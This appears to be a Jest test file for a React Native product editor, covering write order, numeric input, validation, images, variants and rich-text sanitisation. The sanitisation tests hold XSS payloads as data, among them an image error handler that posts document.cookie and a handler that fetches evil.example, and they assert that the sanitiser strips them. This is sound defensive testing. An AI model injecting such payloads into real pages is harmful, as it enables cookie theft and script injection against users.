/*
 * Runs the product editor against fakes for GraphQL, photos and the rich-text editor, with the
 * focus state under the tests' control. A test supplies the row that the read returns, edits the
 * form, saves, and checks the writes in the order they were sent. That order is part of the
 * behaviour: the product update goes first, then the deletion of removed images, then the
 * insertion of new ones. The photo and rich-text fakes and the focus flag are shared, so they are
 * reset before each test.
 */
import React from 'react';
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { apiClient } from '@/common/api';
import { fakePhotos } from '@/common/platform/photos/fake';
import { fakeRichText } from '@/common/platform/richText/fake';
import { fakeGraphql, type FakeCall } from '@/common/testing/fakeGraphql';
import { feedBackError, feedBackInfo } from '@/common/ui/banners';
import { ProductDetailContainer } from '../ProductDetailContainer';
import { image, product, variant } from '../testing/productFixtures';

/**
 * The mock prefix is needed: Jest hoists the mock factory above the imports and rejects outside
 * variables whose names do not start with it.
 */
let mockFocused = true;
jest.mock('@react-navigation/native', () => ({
  ...jest.requireActual('@react-navigation/native'),
  // Reads the variable on each call, so a test changes the focus by assigning it and rendering
  // again.
  useIsFocused: () => mockFocused,
}));

const tick = (ms = 0) => act(async () => void jest.advanceTimersByTime(ms));
/**
 * The operations that change data; filtering by them keeps the reads out of the write checks.
 */
const WRITES = ['UpdateProduct', 'DeleteProductImages', 'AddProductImages'];

/**
 * Renders the editor for product 5 with canned answers to its read and its three writes. A null
 * row makes the read return an empty list, and naming an operation in fail makes just that one
 * throw.
 */
function renderEditor(row: object | null, opts: { variantOfId?: number | null; fail?: string } = {}) {
  const gql = fakeGraphql((call: FakeCall) => {
    // Comes first, so the failing operation never reaches its normal answer. The call is still
    // recorded, which is how a failed update can be found among the writes.
    if (call.operationName === opts.fail) throw new Error('refused');
    if (call.operationName === 'GetProducts') return { Product: row ? [row] : [] };
    if (call.operationName === 'UpdateProduct') return { update_Product_by_pk: { id: call.variables.id } };
    if (call.operationName === 'DeleteProductImages') return { delete_ProductImages: { affected_rows: 1 } };
    // The remaining case is AddProductImages; an operation not named above would get this answer
    // as well.
    return { insert_ProductImages: { affected_rows: 1 } };
  });
  const navigation = { navigate: jest.fn(), replace: jest.fn(), goBack: jest.fn() };
  // The id is fixed at 5, which is why the rows in these tests are built with product(5). The
  // parent id comes from the options and is null for a top-level product.
  const route = { params: { id: 5, variantOfId: opts.variantOfId ?? null } };
  const view = render(gql.wrap(<ProductDetailContainer navigation={navigation as never} route={route as never} />));
  // Evaluated on each call, so it sees writes made since the last look. The filter keeps them in
  // the order they were sent.
  const writes = () => gql.calls.filter((c) => WRITES.includes(c.operationName));
  return { ...gql, view, navigation, writes };
}

/**
 * Passes 400 ms of fake time before the press; the two ticks after it let the chain of writes and
 * the read that follows settle.
 */
async function save() {
  await tick(400);
  fireEvent.press(screen.getByTestId('product-save'));
  await tick();
  await tick();
}

const edit = (field: string, text: string) => fireEvent.changeText(screen.getByTestId(`product-field-${field}`), text);

beforeEach(() => {
  jest.useFakeTimers();
  // A test that failed while the screen was covered would otherwise leave the next one unfocused.
  mockFocused = true;
  fakePhotos.reset();
  fakeRichText.reset();
});
afterEach(() => {
  jest.useRealTimers();
  jest.restoreAllMocks();
});

describe('the product editor', () => {
  it('keeps the loader while no row matches the id', async () => {
    renderEditor(null);
    await tick();
    await tick();
    // An empty answer is not an error here: the loader stays and no form, and so no save button,
    // is offered.
    expect(screen.getByTestId('loader')).toBeTruthy();
    expect(screen.queryByTestId('product-save')).toBeNull();
  });

  it('reads the product with every variant and saves an untouched form with UpdateProduct alone', async () => {
    const editor = renderEditor(product(5, { oldPrice: null, colorName: null, size: null, ProductImages: [image(11)] }));
    await tick();
    expect(editor.named('GetProducts')[0]!.variables).toEqual({ whereProduct: { id: { _eq: 5 } } });
    expect(screen.getByTestId('product-title')).toHaveTextContent('ID:5');
    // A null in the row is shown as empty text. The save below must turn it back into null rather
    // than send an empty string.
    expect(screen.getByTestId('product-field-oldPrice').props.value).toBe('');
    await save();
    // Image 11 is in the row but was not touched, so neither image write may appear.
    expect(editor.writes().map((c) => c.operationName)).toEqual(['UpdateProduct']);
    expect(editor.writes()[0]!.variables._set).toMatchObject({
      price: 50,
      oldPrice: null,
      colorName: null,
      size: null,
      stock: 3,
    });
    expect(feedBackInfo).toHaveBeenCalledWith('Success');
    // One read on opening and one after the save, which brings the form back in line with the
    // stored row.
    expect(editor.named('GetProducts')).toHaveLength(2);
  });

  it('sends typed numbers as numbers, Arabic-Indic digits made ASCII', async () => {
    const editor = renderEditor(product(5));
    await tick();
    // The field changes the digits but keeps the rest of the text, so it shows "12 pcs"; the
    // number is taken from it on saving, and 12 is sent.
    edit('stock', '١٢ pcs');
    expect(screen.getByTestId('product-field-stock').props.value).toBe('12 pcs');
    edit('price', '٧٥.٥');
    // An optional number that is cleared goes out as null, not as 0.
    edit('sold', '');
    await save();
    expect(editor.writes()[0]!.variables._set).toMatchObject({ price: 75.5, stock: 12, sold: null });
  });

  // A price of 0 counts as not filled in, just like an empty one, and the refusal comes before any
  // write is sent.
  it.each([
    ['a cleared Arabic name', 'nameAr', ''],
    ['a cleared English name', 'nameEn', ''],
    ['an empty price', 'price', ''],
    ['a price typed as 0', 'price', '0'],
  ])('refuses %s with "Please fill all fields" and sends nothing', async (_, field, text) => {
    const editor = renderEditor(product(5));
    await tick();
    edit(field, text);
    await save();
    expect(feedBackError).toHaveBeenCalledWith('Please fill all fields');
    expect(editor.writes()).toEqual([]);
  });

  it('deletes removed images after the update, and stores uploaded ones', async () => {
    jest.spyOn(apiClient, 'post').mockResolvedValue({ data: { fileName: 'https://img.test/new.jpg' } });
    // Three saved images with ids 11, 12 and 13 sit at positions 0, 1 and 2, with 11 as the main
    // one. The delete button goes by position, so pressing number 1 removes id 12.
    const editor = renderEditor(product(5, { mainImageId: '11', ProductImages: [image(11), image(12), image(13)] }));
    await tick();
    fireEvent.press(screen.getByTestId('product-delete-image-1'));
    // Two images are left, at positions 0 and 1. The new photo then takes position 2, and the
    // absence of position 3 shows that it was added once.
    expect(screen.queryByTestId('product-thumb-2')).toBeNull();
    fakePhotos.add('new.jpg');
    fireEvent.press(screen.getByTestId('product-add-image'));
    await tick();
    expect(screen.getByTestId('product-thumb-2')).toBeTruthy();
    expect(screen.queryByTestId('product-thumb-3')).toBeNull();
    await save();
    // The deletion names id 12 alone, and the insertion carries the uploaded image with its
    // product's id; the kept images 11 and 13 appear in neither.
    expect(editor.writes().map((c) => [c.operationName, c.variables])).toEqual([
      ['UpdateProduct', expect.objectContaining({ id: 5 })],
      ['DeleteProductImages', { where: { id: { _in: [12] } } }],
      ['AddProductImages', { objects: [{ imageUrl: 'https://img.test/new.jpg', productId: 5 }] }],
    ]);
    expect(fakePhotos.calls).toEqual([{ source: 'library' }]);
  });

  it('stops after a failed update: no image write, the banner, and the edits kept', async () => {
    const editor = renderEditor(product(5, { ProductImages: [image(11), image(12)] }), { fail: 'UpdateProduct' });
    await tick();
    edit('nameEn', 'Renamed');
    // Gives the save an image deletion to do, so the missing delete call below really shows that
    // the failed update stopped it.
    fireEvent.press(screen.getByTestId('product-delete-image-0'));
    await save();
    expect(editor.writes().map((c) => c.operationName)).toEqual(['UpdateProduct']);
    expect(feedBackError).toHaveBeenCalledWith('Somthing went wrong!');
    expect(feedBackInfo).not.toHaveBeenCalledWith('Success');
    expect(screen.getByTestId('product-field-nameEn').props.value).toBe('Renamed');
  });

  it('moves the main image on from the last saved image to the first and saves it', async () => {
    // The main image is the last of the two, so moving on from 12 has to wrap round to 11.
    const editor = renderEditor(product(5, { mainImageId: '12', ProductImages: [image(11), image(12)] }));
    await tick();
    fireEvent.press(screen.getByTestId('product-swap-image'));
    await save();
    expect(editor.writes()[0]!.variables._set.mainImageId).toBe('11');
  });

  it('opens a variant, refuses a variant of a variant and closes a variant into its product', async () => {
    // Variant 8 has an empty Arabic name, so its button falls back to showing its id.
    const parent = renderEditor(product(5, { variants: [variant(8, { nameAr: '' }), variant(9)] }));
    await tick();
    expect(screen.getByTestId('product-variant-8')).toHaveTextContent('8');
    fireEvent.press(screen.getByTestId('product-variant-9'));
    expect(parent.navigation.navigate).toHaveBeenCalledWith('ProductDetail', { id: 9, variantOfId: 5 });
    fireEvent.press(screen.getByTestId('product-add-variant'));
    // The new form replaces the editor on the stack instead of opening over it.
    expect(parent.navigation.replace).toHaveBeenCalledWith('AddProduct', { variantOfId: 5 });
    fireEvent.press(screen.getByTestId('product-close'));
    expect(parent.navigation.goBack).toHaveBeenCalled();
    // The second editor uses the same test ids, so the first has to go before it is rendered.
    parent.view.unmount();

    // Both the row and the route name product 3 as the parent. Closing therefore leads to product
    // 3 rather than simply going back.
    const child = renderEditor(product(5, { variantOfId: 3 }), { variantOfId: 3 });
    await tick();
    fireEvent.press(screen.getByTestId('product-add-variant'));
    expect(feedBackError).toHaveBeenCalledWith('Cannot create variant of variant');
    expect(child.navigation.replace).not.toHaveBeenCalled();
    fireEvent.press(screen.getByTestId('product-close'));
    expect(child.navigation.navigate).toHaveBeenCalledWith('ProductDetail', { id: 3, variantOfId: null });
    await save();
    // Saving a variant must keep its link to the parent, or it would turn into a top-level
    // product.
    expect(child.writes()[0]!.variables._set.variantOfId).toBe(3);
  });

  it('edits the selected rich-text field, opening a fresh editor on it, and saves only sanitised HTML', async () => {
    const editor = renderEditor(product(5, { htmlContent: '<p>Specs</p>', descriptionEn: '<p>About <b>it</b></p>' }));
    await tick();
    // The fake records the HTML each editor was opened with. One entry means that only the default
    // field, htmlContent, has an editor so far.
    expect(fakeRichText.opened).toEqual(['<p>Specs</p>']);
    fireEvent.press(screen.getByTestId('topic-descriptionEn'));
    // A second entry shows that selecting a field mounted a new editor with that field's stored
    // value.
    expect(fakeRichText.opened).toEqual(['<p>Specs</p>', '<p>About <b>it</b></p>']);
    // The pattern allows any or no space between the words, because the bold part may be rendered
    // as a separate piece of text.
    expect(screen.getByTestId('product-html-preview')).toHaveTextContent(/About\s*it/);

    fireEvent.changeText(
      screen.getByTestId('product-editor-descriptionEn'),
      '<p onclick="steal()">Hello <b>there</b></p><img src=x onerror="steal()">',
    );
    await save();
    const saved = editor.writes()[0]!.variables._set.descriptionEn as string;
    // The text has to survive, otherwise an empty string would satisfy the check below.
    expect(saved).toContain('Hello');
    expect(saved).not.toMatch(/onclick|onerror|steal/);
  });

  it.each([
    ['an image whose error handler runs', `<img src=x onerror="parent.postMessage(document.cookie, '*')">`],
    ['a details element that runs when it opens', `<details open ontoggle="fetch('https://evil.example')">x</details>`],
    ['markup that breaks out of an attribute', '"><img src=x onerror=alert(1)>'],
  ])('loads stored HTML with %s into the editor sanitised only, and saves it sanitised again', async (_label, stored) => {
    // Matches the handler names and the calls used by the three cases, so one pattern serves them
    // all.
    const code = /on(error|toggle)|postMessage|fetch|alert/;
    // The same markup is placed in the field that opens at once and in one that is never selected.
    // The second shows that the save sanitises fields no editor has loaded.
    const editor = renderEditor(product(5, { htmlContent: `<p>Specs</p>${stored}`, descriptionAr: stored }));
    await tick();
    expect(fakeRichText.opened).toHaveLength(1);
    expect(fakeRichText.opened[0]).not.toMatch(code);
    // The harmless paragraph must still be there, which rules out passing by dropping the whole
    // value.
    expect(fakeRichText.opened[0]).toContain('Specs');
    // Saved without the editor having changed either field.
    await save();
    const set = editor.writes()[0]!.variables._set;
    expect([set.htmlContent, set.descriptionAr]).toEqual([expect.not.stringMatching(code), expect.not.stringMatching(code)]);
  });

  it('reads again on coming back and puts the read row in place of unsaved edits', async () => {
    const editor = renderEditor(product(5));
    await tick();
    edit('nameEn', 'Unsaved');
    // Renders the same screen again with the same params, so the focus flag is the one thing that
    // differs between renders.
    const again = () =>
      editor.view.rerender(
        editor.wrap(
          <ProductDetailContainer
            navigation={editor.navigation as never}
            route={{ params: { id: 5, variantOfId: null } } as never}
          />,
        ),
      );
    // Both renders are needed: the screen has to be seen unfocused once before becoming focused
    // counts as coming back.
    mockFocused = false;
    again();
    mockFocused = true;
    again();
    await tick();
    await tick();
    expect(editor.named('GetProducts')).toHaveLength(2);
    // The name comes from the fixture for id 5, so the unsaved text has been replaced by the row
    // that was read.
    expect(screen.getByTestId('product-field-nameEn').props.value).toBe('Product 5');
  });

  it('shows the error view when a read fails and the form again after a retry', async () => {
    // The answer function looks at this on each call, so clearing it before the retry lets the
    // second read succeed.
    let fail = true;
    const gql = fakeGraphql(() => {
      if (fail) throw new Error('down');
      return { Product: [product(5)] };
    });
    render(
      gql.wrap(<ProductDetailContainer navigation={{} as never} route={{ params: { id: 5, variantOfId: null } } as never} />),
    );
    await tick();
    fail = false;
    fireEvent.press(screen.getByText('Retry'));
    await tick();
    expect(screen.getByTestId('product-save')).toBeTruthy();
  });
});
